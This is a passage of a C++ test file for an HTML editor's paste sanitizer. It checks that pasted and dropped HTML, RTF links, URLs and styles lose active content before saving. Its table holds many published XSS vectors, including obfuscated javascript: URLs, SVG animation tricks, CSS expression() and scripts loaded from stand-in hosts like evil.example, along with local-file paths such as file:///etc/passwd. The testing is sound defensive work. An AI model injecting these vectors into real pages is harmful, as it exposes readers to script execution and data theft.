// What a paste keeps of pasted HTML: active content from published attack
// vectors never reaches the saved file, pasted local files are neither read
// nor copied, dropping an element keeps what follows it, a pasted whole
// document gives its body only, pasted style sheets never join the
// document; a drop from another program is cleaned the same way, and real
// captures from a word processor and a browser keep their structure.
#include <sys/inotify.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <sstream>

#include "clip_test_util.h"
#include "edit_test_util.h"
#include "editor/htmledit/htmlanalyzer.h"
#include "htmlpars/attributes.h"
#include "htplatform/clipboard.h"
#include "htplatform/clipformats.h"

namespace ht::test {

namespace {

namespace fs = std::filesystem;

// Reads the file as raw bytes; binary mode keeps CR and LF as they are. A file that cannot be
// opened gives an empty string and no error, which is why the tests on captured payloads assert
// that what they read is not empty before they paste it.
std::string ReadAll(const fs::path& P) {
  std::ifstream f(P, std::ios::binary);
  std::stringstream s;
  s << f.rdbuf();
  return s.str();
}

// Folds A to Z and nothing else: 'S' (83) becomes 's' (115). Characters outside ASCII stay as they
// are, so a fullwidth letter does not turn into its plain form here.
String LowerText(StringView S) {
  String r(S);
  for (Char& c : r)
    if (c >= u'A' && c <= u'Z') c = static_cast<Char>(c + 32);
  return r;
}

// The value as a browser reads a URL: no blanks or controls anywhere.
String Squeezed(const String& V) {
  // Keeps the characters above U+0020 and drops the rest wherever they stand, so "Jav\tascript: x"
  // becomes "javascript:x" and a scheme split by a tab is still met by a prefix test. U+00A0 is
  // above the limit and stays.
  String r;
  for (Char c : V)
    if (c > u' ') r += c;
  return LowerText(r);
}

// Everything in a saved body that could run, fetch, navigate or restyle:
// the findings as readable lines (empty when clean). Written apart from the
// cleaner's own lists, from what browsers act on.
std::vector<std::string> ActiveContent(const String& SavedFile) {
  // Parses the saved text afresh and walks its nodes in document order, so the findings describe
  // what a reader of the file meets and not the editor's tree. One node can add several findings,
  // even the same one twice; callers compare the list with an empty one, so repeats only lengthen
  // the message.
  std::vector<std::string> found;
  TOwned<THtmlNode> doc = MakeOwned<THtmlNode>();
  doc->Parse(SavedFile);
  // Set at the first body tag and not reset after it. Up to there the walk tests for base and
  // refresh only, so the document's own style sheet in the head is no finding, while a style
  // element in the body is one.
  bool inBody = false;
  for (THtNode* n = doc.get(); n; n = n->NextNode()) {
    const String tag = LowerText(n->Tag());
    if (tag == u"body") inBody = true;
    // Tested before the body check below, because a base or a refresh acts on the whole page even
    // from the head.
    if (tag == u"base" || (tag == u"meta" && LowerText(n->GetAttribute(u"http-equiv")) == u"refresh"))
      found.push_back("element " + StringToUTF8(tag));
    // A node without a tag, such as text, has no element name or attributes to judge.
    if (!inBody || tag.empty()) continue;
    // The document's own body is reached with inBody already set, and its tag is in this list. The
    // test on the parent lets it through, since it sits directly under html; a second body nested
    // deeper in the page is reported.
    for (const char16_t* bad :
         {u"script", u"style", u"iframe", u"frame", u"frameset", u"object", u"embed", u"applet", u"form", u"input",
          u"button", u"meta", u"link", u"base", u"animate", u"set", u"animatetransform", u"animatemotion", u"use",
          u"image", u"foreignobject", u"maction", u"head", u"html", u"body", u"template", u"textarea", u"select"})
      if (tag == bad && n->Parent() && LowerText(n->Parent()->Tag()) != u"html") found.push_back("element " + StringToUTF8(tag));
    // Can be null for a node, which the loop condition tests before it asks for the count.
    THtAttributes* a = n->Attributes();
    for (int i = 0; a && i < a->Count; ++i) {
      // The name is folded and the value squeezed for the tests, while the message below takes the
      // value as written, so a failure shows the exact spelling that got through.
      const String name = LowerText(a->GetName(i)), v = Squeezed(a->GetValue(i));
      const std::string what = StringToUTF8(tag) + " " + StringToUTF8(name) + "=" + StringToUTF8(a->GetValue(i));
      // rfind with position 0 is a prefix test. Event handlers are caught by "on" and not by a
      // list of names, so a new one needs no change here. A colon in a name catches forms with a
      // prefix, such as xlink:href.
      if (name.rfind(u"on", 0) == 0 || name.find(u':') != String::npos) found.push_back("attribute " + what);
      for (const char16_t* bad : {u"action", u"formaction", u"srcdoc", u"ping", u"background", u"poster",
                                  u"lowsrc", u"dynsrc", u"srcset", u"data", u"codebase", u"attributename",
                                  u"values", u"to", u"from", u"by", u"content", u"http-equiv"})
        if (name == bad) found.push_back("attribute " + what);
      // A value is judged by how its squeezed form starts. The single exception is a PNG data URL
      // in the src of an img; the same URL in an href is a finding, and so is any other data type
      // in an img. A vector that is meant to keep another image type would need this condition
      // widened.
      for (const char16_t* scheme : {u"javascript:", u"vbscript:", u"livescript:", u"mocha:", u"file:", u"data:"})
        if (v.rfind(scheme, 0) == 0 &&
            !(tag == u"img" && name == u"src" && v.rfind(u"data:image/png", 0) == 0))
          found.push_back("url " + what);
      // A leading slash or backslash names a place on the reader's own machine or network once the
      // page is a saved file. Two slashes or two backslashes start with one, so host paths are
      // covered by the same test.
      if ((name == u"href" || name == u"src") && (v.rfind(u"/", 0) == 0 || v.rfind(u"\\", 0) == 0))
        found.push_back("local url " + what);
      // The squeezed value has no blanks left, so "url (" is found as "url(". A backslash or a
      // comment opener counts by itself, since either can split or spell a forbidden word that the
      // other entries would then miss.
      if (name == u"style")
        for (const char16_t* bad : {u"expression", u"url(", u"behavior", u"binding", u"\\", u"/*", u"@import"})
          if (v.find(bad) != String::npos) found.push_back("style " + what);
    }
  }
  return found;
}

// One row of the table: what is pasted, and a piece of text the body must contain afterwards. The
// page pasted into holds just "abcd", so the "x" most rows ask for cannot come from the text that
// was there before.
struct Vector {
  const char16_t* Fragment;
  const char16_t* Kept;  // in the saved body; nil: the text goes with its element
};

// Attack vectors as published in cheat sheets and sanitizer suites, written
// out here, and the ones a pasted page really carried.
const Vector kVectors[] = {
    {u"<script>alert(1)</script>x", u"x"},
    {u"<SCRIPT SRC=http://xss.example/x.js></SCRIPT>x", u"x"},
    {u"<img src=x onerror=alert(1)>x", u"x"},
    {u"<IMG SRC=\"javascript:alert('XSS');\">x", u"x"},
    {u"<IMG SRC=JaVaScRiPt:alert('XSS')>x", u"x"},
    {u"<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;"
     u"&#88;&#83;&#83;&#39;&#41;>x",
     u"x"},
    {u"<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058"
     u"&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000049&#0000041>x",
     u"x"},
    {u"<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x31&#x29>x",
     u"x"},
    {u"<a href=\"jav&#x09;ascript:alert(1)\">x</a>", u"x"},
    {u"<a href=\"jav&#x0A;ascript:alert(1)\">x</a>", u"x"},
    {u"<a href=\"jav&#x0D;ascript:alert(1)\">x</a>", u"x"},
    {u"<a href=\" &#14;  javascript:alert(1)\">x</a>", u"x"},
    {u"<a href=\"javascript&colon;alert(1)\">x</a>", u"x"},
    {u"<a href=\"&#1;javascript:alert(1)\">x</a>", u"x"},
    {u"<a href=\"java&#0;script:alert(1)\">x</a>", u"x"},
    {u"<a href=\"javas&#99;ript:alert(1)\">x</a>", u"x"},
    {u"<a href=\"&#x6A;avascript:alert(1)\">x</a>", u"x"},
    {u"<a href=\"javascript&#x3A;alert(1)\">x</a>", u"x"},
    {u"<a href=\"JAVASCRIPT:alert(1)\">x</a>", u"x"},
    {u"<a href=\"vbscript:msgbox(1)\">x</a>", u"x"},
    {u"<a href=\"livescript:alert(1)\">x</a>", u"x"},
    {u"<a href=\"mocha:alert(1)\">x</a>", u"x"},
    {u"<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">x</a>", u"x"},
    {u"<a href=\"data:text/html,<script>alert(1)</script>\">x</a>", u"x"},
    {u"<a href=\"DATA:image/svg+xml,<svg onload=alert(1)>\">x</a>", u"x"},
    {u"<a href=\"data:application/xhtml+xml,<html><script>alert(1)</script></html>\">x</a>", u"x"},
    {u"<a href=\"data:image/png;base64,iVBORw0KGgo=\">x</a>", u"x"},
    {u"<img src=\"data:image/svg+xml;base64,PHN2Zz4=\">x", u"x"},
    {u"<img src=\"data:text/html,x\">x", u"x"},
    {u"<form action=\"javascript:alert(1)\"><input type=submit>x</form>", u"x"},
    {u"<form><button formaction=\"javascript:alert(1)\">x</button></form>", u"x"},
    {u"<input type=\"image\" formaction=\"javascript:alert(1)\" src=\"x.png\">x", u"x"},
    {u"<form action=\"data:text/html,x\"><p>x</p></form>", u"x"},
    {u"<isindex action=\"javascript:alert(1)\" type=image>x", u"x"},
    {u"<svg><a xlink:href=\"javascript:alert(1)\"><text x=\"20\" y=\"20\">x</text></a></svg>", u"x"},
    {u"<svg><a href=\"javascript:alert(1)\"><text>x</text></a></svg>", u"x"},
    {u"<svg><a XLINK:HREF=\"data:text/html,x\"><text>x</text></a></svg>", u"x"},
    {u"<math><maction actiontype=\"statusline\" xlink:href=\"javascript:alert(1)\">x</maction></math>", u"x"},
    {u"<math href=\"javascript:alert(1)\"><mi>x</mi></math>", u"x"},
    {u"<math><mi xlink:href=\"javascript:alert(1)\">x</mi></math>", u"x"},
    {u"<svg><a><animate attributeName=\"href\" to=\"javascript:alert(1)\"/><text>x</text></a></svg>", u"x"},
    {u"<svg><a><set attributeName=\"xlink:href\" to=\"javascript:alert(1)\"/><text>x</text></a></svg>", u"x"},
    {u"<svg><a><animate attributeName=\"href\" values=\"javascript:alert(1);x\"/><text>x</text></a></svg>", u"x"},
    {u"<svg><animate attributeName=\"onload\" values=\"alert(1)\"/><text>x</text></svg>", u"x"},
    {u"<svg><animateTransform attributeName=\"href\" from=\"javascript:alert(1)\" by=\"1\"/><text>x</text></svg>",
     u"x"},
    {u"<svg><set attributeName=\"onmouseover\" to=\"alert(1)\"><text>x</text></svg>", u"x"},
    {u"<svg onload=alert(1)><text>x</text></svg>", u"x"},
    {u"<svg><script>alert(1)</script><text>x</text></svg>", u"x"},
    {u"<svg><foreignObject><iframe src=\"javascript:alert(1)\"></iframe></foreignObject><text>x</text></svg>", u"x"},
    {u"<svg><use href=\"data:image/svg+xml,<svg id='x'><image href='1' onerror='alert(1)'/></svg>#x\"/>"
     u"<text>x</text></svg>",
     u"x"},
    {u"<svg><image href=\"javascript:alert(1)\"/><text>x</text></svg>", u"x"},
    {u"<svg><rect fill=\"url(javascript:alert(1))\" width=\"5\" height=\"5\"/><text>x</text></svg>", u"x"},
    {u"<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">x", u"x"},
    {u"<META HTTP-EQUIV=\"refresh\" CONTENT=\"0; url=http://evil.example/\">x", u"x"},
    {u"<base href=\"javascript:alert(1)//\">x", u"x"},
    {u"<base href=\"http://evil.example/\">x", u"x"},
    {u"<link rel=\"stylesheet\" href=\"http://evil.example/x.css\">x", u"x"},
    {u"<link rel=\"import\" href=\"http://evil.example/x.html\">x", u"x"},
    {u"<iframe src=\"javascript:alert(1)\"></iframe>x", u"x"},
    {u"<iframe srcdoc=\"<script>alert(1)</script>\"></iframe>x", u"x"},
    {u"<frameset><frame src=\"javascript:alert(1)\"></frameset>x", nullptr},
    {u"<object data=\"javascript:alert(1)\"></object>x", u"x"},
    {u"<object type=\"text/x-scriptlet\" data=\"http://evil.example/x.sct\"></object>x", u"x"},
    {u"<embed src=\"javascript:alert(1)\">x", u"x"},
    {u"<embed src=\"data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+\">x", u"x"},
    {u"<applet code=\"X.class\" codebase=\"http://evil.example/\">x</applet>", u"x"},
    {u"<a ping=\"http://evil.example/track\" href=\"https://ok.example/\">x</a>", u"href=\"https://ok.example/\""},
    {u"<body background=\"javascript:alert(1)\">x", u"x"},
    {u"<table background=\"javascript:alert(1)\"><tr><td>x</td></tr></table>", u"<td>x</td>"},
    {u"<table><tr><td background=\"http://evil.example/t.png\">x</td></tr></table>", u"<td>x</td>"},
    {u"<video poster=\"javascript:alert(1)\"><source src=\"x.mp4\"></video>x", u"x"},
    {u"<img lowsrc=\"javascript:alert(1)\" src=\"ok.png\">x", u"src=\"http://site/dir/ok.png\""},
    {u"<img dynsrc=\"javascript:alert(1)\">x", u"x"},
    {u"<img srcset=\"javascript:alert(1) 1x\">x", u"x"},
    {u"<p style=\"width: expression(alert(1))\">x</p>", u"x"},
    {u"<p style=\"width: \\65 xpression(alert(1))\">x</p>", u"x"},
    {u"<p style=\"width: expr/**/ession(alert(1))\">x</p>", u"x"},
    {u"<p style=\"width:\uFF45\uFF58\uFF50\uFF52\uFF45\uFF53\uFF53\uFF49\uFF4F\uFF4E(alert(1))\">x</p>", u"x"},
    {u"<p style=\"behavior: url(x.htc)\">x</p>", u"x"},
    {u"<p style=\"-moz-binding: url(http://evil.example/x.xml#x)\">x</p>", u"x"},
    {u"<p style=\"background: url(javascript:alert(1))\">x</p>", u"x"},
    {u"<p style=\"background-image: url('javascript:alert(1)')\">x</p>", u"x"},
    {u"<p style=\"background:url(&quot;javascript:alert(1)&quot;)\">x</p>", u"x"},
    {u"<span style=\"color: red; background: u\\rl(javascript:alert(1))\">x</span>", u"style=\"color: red\""},
    {u"<span style=\"color:red;background:url(http://evil.example/t.png)\">x</span>", u"style=\"color:red\""},
    {u"<div style=\"x:expression(alert(1))\">x</div>", u"x"},
    {u"<style>@import 'http://evil.example/x.css';</style>x", u"x"},
    {u"<style>body{background:url(\"javascript:alert(1)\")}</style>x", u"x"},
    {u"<style>p{-moz-binding:url(http://evil.example/x)}</style><p>x</p>", u"x"},
    {u"<a href=\"#top\" onclick=\"alert(1)\">x</a>", u"<a href=\"#top\">x</a>"},
    {u"<a href=\"https://example.org/\" onmouseover=\"alert(1)\">x</a>", u"<a href=\"https://example.org/\">x</a>"},
    {u"<p ONCLICK=\"alert(1)\">x</p>", u"x"},
    {u"<p onclick  =  alert(1)>x</p>", u"x"},
    {u"<img/src=\"x\"/onerror=alert(1)>x", u"x"},
    {u"<body onload=alert(1)>x", u"x"},
    {u"<marquee onstart=alert(1)>x</marquee>", u"x"},
    {u"<details open ontoggle=alert(1)>x</details>", u"x"},
    {u"<xss onpointerover=alert(1)>x</xss>", u"x"},
    {u"<keygen autofocus onfocus=alert(1)>x", u"x"},
    {u"x<select onfocus=alert(1) autofocus><option>o</option></select>", u"x"},
    {u"<textarea><script>alert(1)</script></textarea>x", u"x"},
    {u"<template><script>alert(1)</script></template>x", u"x"},
    {u"<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>x", u"x"},
    {u"<!--[if gte IE 4]><script>alert(1)</script><![endif]-->x", u"x"},
    {u"<div data-bind=\"x\" formaction=\"javascript:1\">x</div>", u"<div>x</div>"},
    {u"<a href=\"https://ok.example/\" target=\"_blank\" rel=\"noopener\">x</a>", u"target=\"_blank\""},
    {u"<a href=\"mailto:a@example.org\">x</a>", u"href=\"mailto:a@example.org\""},
    {u"<a href=\"tel:+123\">x</a>", u"href=\"tel:+123\""},
    {u"<img src=\"data:image/png;base64,iVBORw0KGgo=\">x", u"src=\"data:image/png;base64,iVBORw0KGgo=\""},
    {u"<font color=\"red\" face=\"Arial\" size=\"3\">x</font>", u"<font color=\"red\" face=\"Arial\" size=\"3\">"},
    {u"<blockquote cite=\"javascript:alert(1)\">x</blockquote>", u"x"},
};

}  // namespace

// The fixture for pastes and drops: it gives a test a scratch folder, switches for single editor
// options, a paste of a given HTML payload and the text of the saved file. A test loads a body,
// places the caret, pastes, and then checks both the live body and the file, so a fault that shows
// up in just one of them is noticed.
class PasteCleanerTest : public EditTest {
 protected:
  void SetUp() override {
    EditTest::SetUp();
    SetClipboard(nullptr);
    // Image requests are answered with empty bytes in these tests.
    // PastedLocalFilesAreNeitherReadNorCopied takes the handler away again, because it has to see
    // what the editor opens by itself.
    editor->OnGetImage = [](THtDocument*, const String&, TElement*) { return THtBytes(); };
    // The process id keeps test processes that run at the same time out of each other's folder.
    // Tests within one process use the same name in turn, which works because TearDown removes the
    // folder.
    dir = fs::temp_directory_path() / ("pastecleaner-" + std::to_string(getpid()));
    fs::create_directories(dir);
  }
  void TearDown() override {
    // With an error code the removal reports a failure instead of throwing, so the base class's
    // TearDown still runs when a file cannot be deleted.
    std::error_code ec;
    fs::remove_all(dir, ec);
    EditTest::TearDown();
  }
  // Changes one option in a copy of the current set and hands the set back, so options switched by
  // earlier calls in the same test stay as they are.
  void SetOption(THtEditorOption O, bool On) {
    THtEditorOptions o = editor->Options();
    if (On) o.Include(O); else o.Exclude(O);
    editor->SetOptions(o);
  }
  // Puts the payload on the clipboard as UTF-8 under "HTML Format" and no other format, so the
  // paste has no second form of the content to choose. The caller loads a body and places the
  // caret first.
  void PasteHtml(const String& Payload) {
    PlaceClip({{"HTML Format", Utf8Bytes(Payload)}});
    editor->PastefromClipboard();
  }
  // Goes through a real save and reads the bytes back, so the checks see what was written and not
  // the editor's view of it. The file name is fixed: ExpectCleanAndStable in the derived fixture
  // loads "saved.html" again after calling this.
  String SavedFile() {
    const fs::path f = dir / "saved.html";
    editor->SavetoFile(String(f.u16string()));
    return UTF8ToString(ReadAll(f));
  }
  // The scratch folder, made in SetUp and removed with its content in TearDown; saved pages and
  // the linked files of the local file test live under it.
  fs::path dir;
};

// Runs the whole table twice, once with pasted styles and images embedded and once without, since
// the two settings can take content through different steps. A row passes when the saved file has
// no finding, the text around the caret is still there and the row's Kept text has arrived.
TEST_F(PasteCleanerTest, NoActiveContentReachesTheSavedFile) {
  // Guards the table itself: if rows were lost in an edit, the loops below would still pass,
  // having less to check.
  ASSERT_GE(std::size(kVectors), 80u);
  for (bool styles : {false, true}) {
    // Both options follow the one flag, so the loop covers both off and both on, not the mixed
    // settings.
    SetOption(eoEmbedPastedStyles, styles);
    SetOption(eoEmbedPastedImages, styles);
    for (const Vector& v : kVectors) {
      SCOPED_TRACE(StringToUTF8(v.Fragment) + (styles ? " (styles, images)" : ""));
      // A fresh body for each vector, so what one paste leaves behind can neither hide nor cause
      // the finding of the next.
      LoadBody(u"<p>abcd</p>");
      // Places count from 1, before the first character, so 3 in "abcd" is between "ab" and "cd".
      editor->CarettoElement(Text(0), 3, true, false);
      PasteHtml(BrowserPayload(v.Fragment, u"http://site/dir/page.html"));
      const String saved = SavedFile();
      // Comparing with an empty list, where testing for emptiness would do, makes a failure print
      // the findings themselves.
      EXPECT_EQ(ActiveContent(saved), std::vector<std::string>()) << StringToUTF8(BodyHTML());
      // The two halves are looked for apart, because the pasted content now stands between them.
      EXPECT_NE(BodyHTML().find(u"ab"), String::npos);
      EXPECT_NE(BodyHTML().find(u"cd"), String::npos);
      // A row with a null Kept, such as the frameset, promises nothing about its own text; for it
      // the checks above are the whole test.
      if (v.Kept) {
        EXPECT_NE(BodyHTML().find(v.Kept), String::npos) << StringToUTF8(BodyHTML());
      }
    }
  }
}

// Another program's drop is a paste at the drop point: each vector dropped
// between "ab" and "cd" leaves nothing active in the saved file, and a
// dropped whole page (a browser's "text/html" drag) gives its body only.
TEST_F(PasteCleanerTest, DroppedHtmlIsCleanedLikeAPaste) {
  // The drop is aimed at a point of the form, so the form is shown here and the page painted
  // before each drop, which gives the point some laid out text to hit.
  form->Show();
  // A copy of the table, so that the whole page can be added as one more row without giving the
  // paste test a row written for drops.
  std::vector<Vector> drops(std::begin(kVectors), std::end(kVectors));
  // The head of this page has a refresh, a base, a title and a style rule, and its body an event
  // handler. What may arrive is the paragraph, with the link reduced to an "a" without its
  // address.
  drops.push_back({u"<html><head><meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\">"
                   u"<base href=\"http://evil.example/\"><title>Head text</title><style>p{color:red}</style></head>"
                   u"<body onload=\"alert(1)\"><p>Dropped <a href=\"javascript:alert(1)\">page</a></p></body></html>",
                   u"Dropped <a>page</a>"});
  for (const Vector& v : drops) {
    SCOPED_TRACE(StringToUTF8(v.Fragment));
    LoadBody(u"<p>abcd</p>");
    Paint();
    // The fragment is handed over bare, without the header that BrowserPayload writes, so no
    // source address comes with it. The point has to fall between "b" and "c": the checks below
    // want "ab" before and "cd" after what was dropped, and a change of font or margin in the
    // loaded page would move the text under it.
    HP().Drop(form.get(), TDragObject{{}, String(), v.Fragment}, 17, 8);
    const String saved = SavedFile();
    EXPECT_EQ(ActiveContent(saved), std::vector<std::string>()) << StringToUTF8(BodyHTML());
    const String body = BodyHTML();
    EXPECT_EQ(body.find(u"Head text"), String::npos) << StringToUTF8(body);
    // Stricter than the paste test: the body must begin with "<p>ab" and end with "cd</p>", so
    // nothing dropped may land before or after the original text.
    EXPECT_EQ(body.rfind(u"<p>ab", 0), 0u) << StringToUTF8(body);
    EXPECT_TRUE(StrEndsWith(body, u"cd</p>")) << StringToUTF8(body);
    if (v.Kept && String(v.Kept).find(u"http://site/") == String::npos) {
      EXPECT_NE(body.find(v.Kept), String::npos) << StringToUTF8(body);
    }
  }
}

// A link field of RTF reaches the paste as an "a" too.
TEST_F(PasteCleanerTest, RtfLinksAreJudgedLikeHtmlLinks) {
  struct Case {
    const char* Target;
    bool Kept;
  } cases[] = {{"javascript:alert(1)", false}, {"file:///etc/passwd", false}, {"https://example.org/r", true}};
  // The link's text must survive whatever its target is; the target itself may appear in the body
  // just for the row that is marked as kept.
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Target);
    LoadBody(u"<p>abcd</p>");
    editor->CarettoElement(Text(0), 3, true, false);
    // The smallest RTF that holds a link: the field's instruction part carries the target, its
    // result part the visible word "link". It is the sole format offered, so the paste has to
    // convert it and cannot fall back on HTML.
    const std::string rtf = std::string("{\\rtf1\\ansi{\\fonttbl{\\f0 Arial;}}\\f0 {\\field{\\*\\fldinst HYPERLINK \"") +
                            c.Target + "\"}{\\fldrslt link}}\\par}";
    PlaceClip({{"Rich Text Format", TClipboardBytes(rtf.begin(), rtf.end())}});
    editor->PastefromClipboard();
    EXPECT_NE(BodyHTML().find(u"link"), String::npos) << StringToUTF8(BodyHTML());
    // One comparison serves both kinds of row: finding the target must agree with Kept, so a kept
    // link that lost its address fails just as a forbidden one that stayed.
    EXPECT_EQ(BodyHTML().find(UTF8ToString(c.Target)) != String::npos, c.Kept) << StringToUTF8(BodyHTML());
    EXPECT_EQ(ActiveContent(SavedFile()), std::vector<std::string>());
  }
}

TEST(PasteURLs, JudgedAsABrowserReadsThem) {
  struct Case {
    const char16_t* Url;
    bool Image;
    const char16_t* Base;
    const char16_t* Kept;  // "" when the URL goes
  } cases[] = {
      {u"https://a.example/x", false, u"", u"https://a.example/x"},
      {u"  http://a.example/x\t", false, u"", u"http://a.example/x"},
      {u"mailto:a@b.example", false, u"", u"mailto:a@b.example"},
      {u"mailto:a@b.example", true, u"", u""},
      {u"#part", false, u"", u"#part"},
      {u"sub/page.html", false, u"", u"sub/page.html"},
      {u"./a/../b.png", true, u"", u"./a/../b.png"},
      {u"../x.png", true, u"", u""},
      {u"a/../../x.png", true, u"", u""},
      {u"%2e%2e/x.png", true, u"", u""},
      {u"..\\x.png", true, u"", u""},
      {u"/etc/passwd", false, u"", u""},
      {u"//host/share/x.png", true, u"", u""},
      {u"\\\\host\\share\\x.png", true, u"", u""},
      {u"C:\\Users\\u\\x.png", true, u"", u""},
      {u"file:///etc/passwd", false, u"", u""},
      {u"FiLe://host/x", true, u"", u""},
      {u"/img/b.png", true, u"http://site/dir/", u"http://site/img/b.png"},
      {u"../c.png", true, u"https://site/dir/", u"https://site/c.png"},
      {u"//cdn.example/x.png", true, u"https://site/dir/", u"https://cdn.example/x.png"},
      {u"/etc/passwd", true, u"file:///home/u/", u""},
      {u"data:image/png;base64,AAAA", true, u"", u"data:image/png;base64,AAAA"},
      {u"data:image/gif,xyz", true, u"", u"data:image/gif,xyz"},
      {u"data:image/png;base64,AAAA", false, u"", u""},
      {u"data:image/svg+xml,<svg/>", true, u"", u""},
      {u"data:text/html,x", true, u"", u""},
      {u"ja\x01vascript:x", false, u"", u""},
      {u"java\nscript:alert(1)", false, u"", u""},
      {u"\u0001javascript:alert(1)", false, u"", u""},
      {u"javascript\u00A0:x", false, u"", u""},
  };
  for (const Case& c : cases) EXPECT_EQ(PasteSafeURL(c.Url, c.Image, c.Base), String(c.Kept)) << StringToUTF8(c.Url);
  // Apart from the table because its rows are null terminated and would end at the embedded zero.
  // The length is given for that reason: 4 for "java", 1 for the zero and 8 for "script:x" make
  // 13.
  EXPECT_EQ(PasteSafeURL(String(u"java\0script:x", 13), false, u""), u"");
}

// Calls the style check directly. Declarations are judged one by one, so a refused one leaves its
// neighbours: "margin-left: 2em" outlives the mso- declarations beside it. Escapes are read before
// judging: "u\72 l(" is "url(", since hexadecimal 72 is "r", and goes, while "c\olor: red" is
// harmless and stays as "color: red". Kept is compared exactly, so the blank lost after a
// semicolon is part of what is expected.
TEST(PasteStyles, OnlyPlainDeclarationsStay) {
  struct Case {
    const char16_t* Style;
    const char16_t* Kept;
  } cases[] = {
      {u"color:red;font-weight:bold;", u"color:red;font-weight:bold;"},
      {u"margin-left: 2em; mso-list: l0 level1 lfo1; mso-fareast-font-family: Arial", u"margin-left: 2em"},
      {u"color: rgb(1, 2, 3); width: calc(100% - 2px)", u"color: rgb(1, 2, 3);width: calc(100% - 2px)"},
      {u"font-family: \"\uFF2D\uFF33 \u660E\u671D\", serif", u"font-family: \"\uFF2D\uFF33 \u660E\u671D\", serif"},
      {u"width: expression(alert(1))", u""},
      {u"width: \\65 xpression(alert(1))", u""},
      {u"width: \\000065xpression(alert(1))", u""},
      {u"width: expr/* */ession(alert(1))", u""},
      {u"behavior: url(x.htc)", u""},
      {u"-moz-binding: url(x.xml#b)", u""},
      {u"background: url(javascript:alert(1))", u""},
      {u"background: u\\72 l(x.png) red", u""},
      {u"background-image: image-set(\"x.png\" 1x)", u""},
      {u"position: fixed; top: 0", u""},
      {u"border-image: url(x.png) 30", u""},
      {u"color: red; }body{background:url(x)", u"color: red"},
      {u"c\\olor: red", u"color: red"},
  };
  for (const Case& c : cases) EXPECT_EQ(PasteSafeStyle(c.Style), String(c.Kept)) << StringToUTF8(c.Style);
}

// Dropping an element takes only what is its own: a void element the
// parser gave the rest of the paste as content, a plug-in's fallback text
// and the content after an unclosed wrapper all stay.
TEST_F(PasteCleanerTest, DroppingAnElementKeepsWhatFollows) {
  const char16_t* fragments[] = {
      u"<p>Before embed.</p><embed src=\"movie.swf\"><p>After embed (must survive).</p><p>Last line.</p>",
      u"<p>Before embed.</p><applet code=\"A.class\"><p>After embed (must survive).</p><p>Last line.</p>",
      u"<p>Before embed.</p><object data=\"m.swf\"><param name=\"a\" value=\"b\"><p>After embed (must survive).</p>"
      u"<p>Last line.</p>",
      u"<p>Before embed.</p><input type=\"text\"><keygen><source src=\"a\"><track src=\"b\"><area href=\"c\">"
      u"<p>After embed (must survive).</p><p>Last line.</p>",
      u"<p>Before embed.</p><form action=\"/x\"><p>After embed (must survive).</p><p>Last line.</p>",
      u"<p>Before embed.</p><svg><animate attributeName=\"href\" to=\"javascript:alert(1)\"></svg>"
      u"<p>After embed (must survive).</p><p>Last line.</p>",
  };
  // The fragments share their three sentences and differ in the element that is dropped between
  // the first and the second, so one set of checks fits them all.
  for (const char16_t* f : fragments) {
    SCOPED_TRACE(StringToUTF8(f));
    LoadBody(u"<p>abcd</p>");
    editor->CarettoElement(Text(0), 3, true, false);
    PasteHtml(BrowserPayload(f, u"http://site/dir/page.html"));
    const String body = BodyHTML();
    // The positions are asserted before they are compared, because npos is the largest size_t: a
    // lost second sentence would otherwise count as standing after the first and pass.
    const size_t before = body.find(u"Before embed."), after = body.find(u"After embed (must survive)."),
                 last = body.find(u"Last line.");
    ASSERT_NE(before, String::npos) << StringToUTF8(body);
    ASSERT_NE(after, String::npos) << StringToUTF8(body);
    ASSERT_NE(last, String::npos) << StringToUTF8(body);
    EXPECT_LT(before, after);
    EXPECT_LT(after, last);
    EXPECT_EQ(ActiveContent(SavedFile()), std::vector<std::string>());
  }
}

// A whole document on the clipboard (a program that copies a file's
// content): its body is pasted, its head never; a style rule of the head
// lives on only as the inline style of what it matched.
TEST_F(PasteCleanerTest, AWholeDocumentGivesItsBodyOnly) {
  // Each part of the head leaves a trace that can be looked for later: the title its text, the
  // sheet its import and its rule with the closing brace, the base the address of the image. The
  // class "big" is there to tell whether the rule reached the element it matches.
  const String doc =
      u"<html><head><meta http-equiv=\"refresh\" content=\"0;url=http://evil.example/\">"
      u"<base href=\"http://pasted.example/dir/\"><title>Title text</title>"
      u"<style>@import url(http://evil.example/x.css); .big{font-size:32px} p{margin:0}</style>"
      u"<link rel=\"stylesheet\" href=\"s.css\"></head>"
      u"<body onload=\"alert(1)\"><p>First</p><p>Second <span class=\"big\">big</span> <img src=\"/i.png\"></p>"
      u"</body></html>";
  for (bool markers : {false, true})
    for (bool styles : {false, true}) {
      SCOPED_TRACE(std::string(markers ? "between markers" : "plain") + (styles ? ", styles" : ""));
      SetOption(eoEmbedPastedStyles, styles);
      LoadBody(u"<p>abcd</p>");
      editor->CarettoElement(Text(0), 3, true, false);
      // The two shapes a whole document can arrive in: enclosed by the fragment markers, or after
      // a header without them. Neither header names a source address, so the base in the pasted
      // head is the one thing that can place the image.
      PasteHtml(markers ? u"Version:0.9\r\n<!--StartFragment-->" + doc + u"<!--EndFragment-->"
                        : u"Version:0.9\r\nStartHTML:0\r\n" + doc);
      const String saved = SavedFile();
      EXPECT_EQ(ActiveContent(saved), std::vector<std::string>());
      int bodies = 0;
      // Counts the body tags in the saved text; starting one past the last hit keeps the search
      // from finding the same tag again. Two would mean that the pasted body element was put
      // inside the document's own.
      for (size_t p = saved.find(u"<body"); p != String::npos; p = saved.find(u"<body", p + 1)) ++bodies;
      EXPECT_EQ(bodies, 1) << StringToUTF8(saved);
      const String body = BodyHTML();
